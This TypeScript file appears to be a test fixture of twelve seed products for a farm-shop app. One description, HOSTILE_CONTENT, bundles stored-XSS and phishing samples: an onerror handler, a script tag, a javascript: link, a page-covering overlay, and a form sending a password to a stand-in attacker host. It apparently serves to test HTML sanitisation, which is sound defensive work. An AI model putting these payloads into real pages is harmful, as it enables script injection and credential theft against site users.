/**
 * Seed products of the farm-product shop. Pictures are simple drawings served from the app's static folder
 * (`/static/shop/...`); the sandbox answers them as full addresses on the origin the request reached.
 * Product "p1003" carries a description with a hostile snippet beside the harmless markup.
 */

export interface SeedProduct {
  rowId: string
  productName: string
  /**
   * A code kept as text: in the seeds '1' covers grain, flour and oil, '2' fruit and vegetables,
   * '3' eggs, meat and milk, '4' fertilizer and seed.
   */
  productType: string
  /** File name under /static/shop/. */
  picture: string
  salesVolume: number
  price: number
  /**
   * Lower than `price` wherever it is not 0 (8.5 against 10 for p1001); five seeds hold 0.
   */
  groupPurchasePrice: number
  visits: number
  mobile: string
  specs: string
  /**
   * Description as an HTML string, not plain text.
   */
  content: string
}

/**
 * Both arguments go into the markup unescaped, so they must be plain text without "<" or "&".
 */
const plain = (title: string, text: string) =>
  `<p><strong>${title}</strong></p><p>${text}</p><ul><li>产地直发</li><li>新鲜保障</li></ul>`

/**
 * The handler, the script and the link each set `window.__shopHostile` to a different number, so
 * its value tells which of them ran: 1, 2 or 3.
 */
export const HOSTILE_CONTENT =
  '<p>精选东北大米，<em>颗粒饱满</em>。</p>' +
  '<img src="x" onerror="window.__shopHostile = 1">' +
  '<script>window.__shopHostile = 2</script>' +
  '<a href="javascript:window.__shopHostile = 3">点此领取优惠</a>' +
  '<iframe src="https://evil.example.invalid/"></iframe>' +
  '<style>.tv-column { display: none }</style>' +
  '<div style="position: fixed; inset: 0; z-index: 9999; background: #c00">限时抢购</div>' +
  '<p class="tv-feedback__mask">借用应用的样式</p>' +
  '<form action="https://evil.example.invalid/"><input name="pwd" placeholder="请输入密码"><button>领取</button></form>' +
  '<a href="https://evil.example.invalid/">查看更多</a>' +
  '<img src="data:image/svg+xml,%3Csvg%20xmlns=%22http://www.w3.org/2000/svg%22/%3E">' +
  '<img src="https://pictures.example.invalid/rice.png" alt="五常大米">' +
  '<table><tr><th>产地</th><td>五常</td></tr></table>'

/**
 * Builds new objects on each call, so changing one list leaves the next one untouched.
 */
export function createProducts(): SeedProduct[] {
  // The four numbers come in another order than in `SeedProduct`, and the compiler cannot notice a
  // swap. The phone takes the last four characters of `rowId`: p1003 gives 13900001003. Only a
  // missing `content` gets the plain text; an empty string would stay.
  const p = (
    rowId: string,
    productName: string,
    productType: string,
    picture: string,
    price: number,
    groupPurchasePrice: number,
    salesVolume: number,
    visits: number,
    specs: string,
    content?: string,
  ): SeedProduct => ({
    rowId,
    productName,
    productType,
    picture,
    salesVolume,
    price,
    groupPurchasePrice,
    visits,
    mobile: '1390000' + rowId.slice(-4),
    specs,
    content: content ?? plain(productName, `${productName}，${specs}，奥维尔本地农户直供。`),
  })
  return [
    p('p1001', '富硒小米', '1', 'millet.svg', 10, 8.5, 120, 860, '5斤/袋'),
    p('p1002', '高山苹果', '2', 'apple.svg', 39.9, 29.9, 310, 1520, '10斤/箱'),
    p('p1003', '东北大米', '1', 'rice.svg', 59, 0, 88, 640, '10kg/袋', HOSTILE_CONTENT),
    p('p1004', '土鸡蛋', '3', 'egg.svg', 36, 30, 540, 2210, '30枚/盒'),
    p('p1005', '有机白菜', '2', 'cabbage.svg', 3.5, 0, 75, 300, '约2斤/颗'),
    p('p1006', '黑猪五花肉', '3', 'pork.svg', 48, 42, 96, 780, '1斤/份'),
    p('p1007', '小麦粉', '1', 'flour.svg', 25, 0, 205, 910, '5kg/袋'),
    p('p1008', '复合肥', '4', 'fertilizer.svg', 120, 108, 44, 350, '50kg/袋'),
    p('p1009', '玉米种子', '4', 'seed.svg', 65, 0, 63, 420, '1kg/袋'),
    p('p1010', '红薯', '2', 'sweetpotato.svg', 2.8, 2.2, 400, 1330, '10斤/箱'),
    p('p1011', '花生油', '1', 'oil.svg', 89, 79, 150, 990, '5L/桶'),
    p('p1012', '鲜牛奶', '3', 'milk.svg', 6, 0, 260, 1180, '1L/瓶'),
  ]
}
